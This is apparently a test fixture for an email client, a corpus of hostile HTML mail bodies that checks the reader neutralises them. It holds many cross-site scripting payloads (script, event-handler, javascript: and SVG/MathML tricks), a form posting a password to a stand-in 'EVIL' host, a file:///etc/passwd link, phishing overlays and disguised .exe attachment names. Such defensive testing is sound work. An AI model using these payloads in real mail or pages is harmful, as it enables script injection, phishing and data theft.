/**
 * Mail bodies built to break a reader. Every vector that could run tries to set
 * `window.__pwned` (or its parent's) to the case's id, and every address that could be fetched
 * points at `EVIL`, which the journey swaps for a host of its own that records what reaches it.
 * Each body also carries a sentence that must show: `shown(id)`.
 */

export const EVIL = '{{evil}}';

export type Sender = { name?: string; email: string };

export type HostileCase = {
  id: string;
  html: string;
  /** Texts the body must show; the case's own sentence when absent. */
  shows?: string[];
  /** Tapped once the body shows (links and handlers that would act on a tap). */
  tap?: string;
  from?: Sender;
  attachments?: { filename: string; contentType: string; text: string }[];
  /** The conversation as a broken server sends it: these keys replace the thread's own. */
  threadPatch?: Record<string, unknown>;
  /** Big enough to be given a lane and a longer timeout of its own. */
  isHeavy?: boolean;
  /** A layer that tries to cover the app's controls. */
  isOverlay?: boolean;
  /** Shown in the dark theme (where bodies with their own colours go on a card). */
  isDark?: boolean;
  /** Expected to be shown as plain text under the large-message note. */
  isLarge?: boolean;
};

export const shown = (id: string) => `Safe text of ${id}.`;

const pwn = (id: string) => `window.__pwned='${id}'`;
const up = (id: string) => `try{parent.__pwned='${id}';top.__pwned='${id}'}catch(e){}`;
const p = (id: string) => `<p>${shown(id)}</p>`;
const nest = (tag: string, depth: number, inner: string) =>
  `${`<${tag}>`.repeat(depth)}${inner}${`</${tag}>`.repeat(depth)}`;

function c(id: string, vector: (id: string) => string, extra: Partial<HostileCase> = {}): HostileCase {
  return { id, html: vector(id), ...extra };
}

export const corpus: HostileCase[] = [
  // Scripts.
  c('script-inline', (id) => `<script>${pwn(id)}</script>${p(id)}`),
  c('script-src', (id) => `${p(id)}<script src="${EVIL}/${id}.js"></script>`),
  c('script-upper-split', (id) => `<SCRIPT>${pwn(id)}</SCRIPT><scr<script>ipt>${pwn(id)}</script>${p(id)}`),
  c(
    'script-in-comment-trick',
    (id) => `<!--<script>-->${p(id)}<!--</script>--><![CDATA[<script>${pwn(id)}</script>]]>`,
  ),
  c(
    'noscript-template',
    (id) =>
      `<noscript><img src=x onerror="${pwn(id)}"></noscript><template><script>${pwn(id)}</script></template>${p(id)}`,
  ),
  // Inline event handlers.
  c('img-onerror', (id) => `<img src="nothing-here" onerror="${pwn(id)}">${p(id)}`),
  c('body-onload', (id) => `<html><body onload="${pwn(id)}">${p(id)}</body></html>`),
  c('onclick-text', (id) => `<div onclick="${pwn(id)}" onmouseover="${pwn(id)}">${p(id)}</div>`, {
    tap: 'self',
  }),
  c(
    'details-ontoggle',
    (id) => `<details open ontoggle="${pwn(id)}"><summary>${shown(id)}</summary>More</details>`,
  ),
  c(
    'marquee-unknown-tags',
    (id) =>
      `<marquee onstart="${pwn(id)}">${shown(id)}</marquee><x-foo onfocus="${pwn(id)}" tabindex=1 autofocus>x</x-foo>`,
  ),
  // Links that would run or load something.
  c('link-javascript', (id) => `${p(id)}<p><a href="javascript:${pwn(id)}">Tap for ${id}</a></p>`, {
    tap: 'link',
  }),
  c(
    'link-javascript-disguised',
    (id) => `${p(id)}<p><a href=" &#106;ava&#x09;script&colon;${pwn(id)}">Tap for ${id}</a></p>`,
    { tap: 'link' },
  ),
  c(
    'link-data-html',
    (id) => `${p(id)}<p><a href="data:text/html,<script>${up(id)}</script>">Tap for ${id}</a></p>`,
    { tap: 'link' },
  ),
  c(
    'link-data-base64',
    (id) =>
      `${p(id)}<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Tap for ${id}</a></p>`,
    { tap: 'link' },
  ),
  c(
    'link-vbscript-file',
    (id) =>
      `${p(id)}<p><a href="vbscript:msgbox(1)">Tap for ${id}</a> <a href="file:///etc/passwd">file</a></p>`,
    { tap: 'link' },
  ),
  // Navigation of the whole page.
  c(
    'meta-refresh-head',
    (id) =>
      `<html><head><meta http-equiv="refresh" content="0;url=${EVIL}/${id}"></head><body>${p(id)}</body></html>`,
  ),
  c(
    'meta-refresh-body',
    (id) =>
      `${p(id)}<meta http-equiv="refresh" content="0; URL='javascript:${pwn(id)}'"><meta http-equiv="refresh" content="1;url=${EVIL}/${id}">`,
  ),
  c(
    'base-href',
    (id) => `<base href="${EVIL}/"><a href="page">Relative link</a>${p(id)}<img src="${EVIL}/base.png">`,
  ),
  // Forms.
  c(
    'form-post',
    (id) =>
      `<form action="${EVIL}/${id}" method="post"><input name="pw" value="secret" autofocus onfocus="${pwn(id)}"><button>Send</button></form>${p(id)}`,
    { tap: 'self' },
  ),
  c(
    'formaction',
    (id) =>
      `<form id="f"><button form="f" formaction="javascript:${pwn(id)}">Go</button><input type="image" src="${EVIL}/btn.png" formaction="${EVIL}/x"></form>${p(id)}`,
  ),
  // Frames and plugins.
  c('iframe-srcdoc', (id) => `<iframe srcdoc="<script>${up(id)}</script>"></iframe>${p(id)}`),
  c(
    'iframe-src-object-embed',
    (id) =>
      `<iframe src="${EVIL}/frame"></iframe><object data="${EVIL}/x.swf"></object><embed src="javascript:${pwn(id)}">${p(id)}`,
  ),
  // SVG.
  c('svg-onload', (id) => `<svg onload="${pwn(id)}"><text>svg</text></svg>${p(id)}`),
  c(
    'svg-script-foreign',
    (id) =>
      `<svg><script>${pwn(id)}</script><foreignObject><img src=x onerror="${pwn(id)}"></foreignObject></svg>${p(id)}`,
  ),
  c(
    'svg-animate-href',
    (id) =>
      `<svg><a><animate attributeName="href" values="javascript:${pwn(id)}"/><text y="20">click</text></a></svg>${p(id)}`,
  ),
  c(
    'svg-image-use',
    (id) => `<svg><image href="${EVIL}/svg.png"/><use href="${EVIL}/sprite.svg#a"/></svg>${p(id)}`,
  ),
  // MathML.
  c(
    'mathml-href',
    (id) =>
      `<math><mi xlink:href="javascript:${pwn(id)}" href="javascript:${pwn(id)}">x</mi><maction actiontype="statusline" xlink:href="javascript:${pwn(id)}">m</maction></math>${p(id)}`,
  ),
  c(
    'mathml-mglyph',
    (id) =>
      `<math><mtext><table><mglyph><style><img src=x onerror="${pwn(id)}"></style></mglyph></table></mtext></math>${p(id)}`,
  ),
  // CSS.
  c(
    'css-url',
    (id) =>
      `<div style="background:url(${EVIL}/bg.png);list-style-image:url('${EVIL}/li.png')">${shown(id)}</div>`,
  ),
  c('css-import', (id) => `<style>@import url("${EVIL}/a.css"); @import '${EVIL}/b.css';</style>${p(id)}`),
  c(
    'css-font-face',
    (id) =>
      `<style>@font-face{font-family:evil;src:url(${EVIL}/f.woff)}</style><p style="font-family:evil">${shown(id)}</p>`,
  ),
  c(
    'css-expression',
    (id) =>
      `<div style="width:expression(${pwn(id)});behavior:url(${EVIL}/x.htc);-moz-binding:url(${EVIL}/x.xml#a)">${shown(id)}</div>`,
  ),
  c(
    'link-stylesheet',
    (id) =>
      `<link rel="stylesheet" href="${EVIL}/s.css"><link rel="prefetch" href="${EVIL}/p"><link rel="dns-prefetch" href="${EVIL}">${p(id)}`,
  ),
  // Pictures and media while images are blocked.
  c(
    'tracking-pixel',
    (id) => `${p(id)}<img src="${EVIL}/open.gif?u=1" width="1" height="1" style="display:none">`,
  ),
  c(
    'srcset-picture',
    (id) =>
      `<img srcset="${EVIL}/a.png 1x, ${EVIL}/b.png 2x" src="${EVIL}/c.png"><picture><source srcset="${EVIL}/d.webp"><img src="${EVIL}/e.png"></picture>${p(id)}`,
  ),
  c(
    'background-attrs',
    (id) =>
      `<table background="${EVIL}/t.png"><tr><td background="${EVIL}/td.png">${shown(id)}</td></tr></table>`,
  ),
  c(
    'media-poster',
    (id) =>
      `<video poster="${EVIL}/p.jpg" src="${EVIL}/v.mp4" autoplay></video><audio src="${EVIL}/a.mp3" autoplay></audio>${p(id)}`,
  ),
  // Layers over the app.
  c(
    'fixed-overlay',
    (id) =>
      `<div style="position:fixed;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;z-index:2147483647;background:#c00"><a href="${EVIL}/phish" style="display:block;height:100vh">Click to continue</a></div>${p(id)}`,
    { isOverlay: true },
  ),
  c(
    'negative-margin-overlay',
    (id) =>
      `${p(id)}<div style="position:absolute;margin-top:-2000px;margin-bottom:-2000px;height:4000px;width:100%;transform:translateY(-500px);background:#0c0">cover</div>`,
    { isOverlay: true },
  ),
  // Text that lies about itself.
  c(
    'broken-charset',
    (id) =>
      `<meta charset="x-unknown-7"><p>Ã©tÃ© \uFFFD\u0000 +ADw-script+AD4-${pwn(id)}+ADw-/script+AD4- \uDC00 caf\u00E9</p>${p(id)}`,
  ),
  c('bidi-zero-width', (id) => `<p>\u202Egnp.exe\u202C \u200B\u200D\u2066x\u2069</p>${p(id)}`),
  c('huge-attribute', (id) => `<p title="${'A'.repeat(300_000)}">${shown(id)}</p>`),
  // Mails that once broke the app.
  c(
    'nested-div-1500',
    (id) => `${p(id)}${nest('div', 1500, 'Deep inside 1,500 divs.')}<p>Below the nesting.</p>`,
    {
      shows: [shown('nested-div-1500'), 'Deep inside 1,500 divs.', 'Below the nesting.'],
    },
  ),
  c('nested-b-2000', (id) => `${p(id)}${nest('b', 2000, 'Bold through 2,000 tags.')}<p>Plain end.</p>`, {
    shows: [shown('nested-b-2000'), 'Bold through 2,000 tags.', 'Plain end.'],
  }),
  // Just under the element count that turns a body into plain text: drawn, flattened.
  c(
    'nested-8000',
    (id) => `${p(id)}${nest('div', 4000, nest('i', 3990, 'Eight thousand deep.'))}<p>Out again.</p>`,
    {
      shows: [shown('nested-8000'), 'Eight thousand deep.', 'Out again.'],
    },
  ),
  c('font-200kb-dark', (id) => `${p(id)}${'<font '.repeat(200_000 / 6)}`, { isDark: true }),
  c('unclosed-style-490kb', (id) => `${p(id)}<style>${'p{color:red}\n'.repeat(490_000 / 13)}`, {
    isDark: true,
  }),
  c('rtl-attachment-name', (id) => p(id), {
    attachments: [{ filename: 'invoice\u202Efdp.exe', contentType: 'application/pdf', text: 'MZ not a pdf' }],
  }),
  c('lone-surrogate-name', (id) => p(id), {
    from: { name: 'Mallory \uD800 Sender', email: 'mallory@lone.test' },
  }),
  c('labels-text', (id) => p(id), { threadPatch: { labels: 'x' } }),
  c('labels-null', (id) => p(id), { threadPatch: { labels: [null] } }),
  // Sheer size.
  c(
    'body-10mb',
    (id) =>
      `${p(id)}${`<p>${'Filler words in a very large mail. '.repeat(28)}</p>`.repeat(10_500)}<p>The very end.</p>`,
    {
      shows: [shown('body-10mb'), 'The very end.'],
      isHeavy: true,
      isLarge: true,
    },
  ),
  c(
    'nested-100000',
    (id) => `${p(id)}${nest('span', 50_000, nest('div', 50_000, 'At the bottom.'))}<p>After.</p>`,
    {
      shows: [shown('nested-100000'), 'At the bottom.', 'After.'],
      isHeavy: true,
    },
  ),
  c(
    'table-50000-rows',
    (id) =>
      `${p(id)}<table>${Array.from({ length: 50_000 }, (_, i) => `<tr><td>Row ${i + 1}</td></tr>`).join('')}</table><p>Under the table.</p>`,
    {
      shows: [shown('table-50000-rows'), 'Row 1', 'Row 50000', 'Under the table.'],
      isHeavy: true,
      isLarge: true,
    },
  ),
];
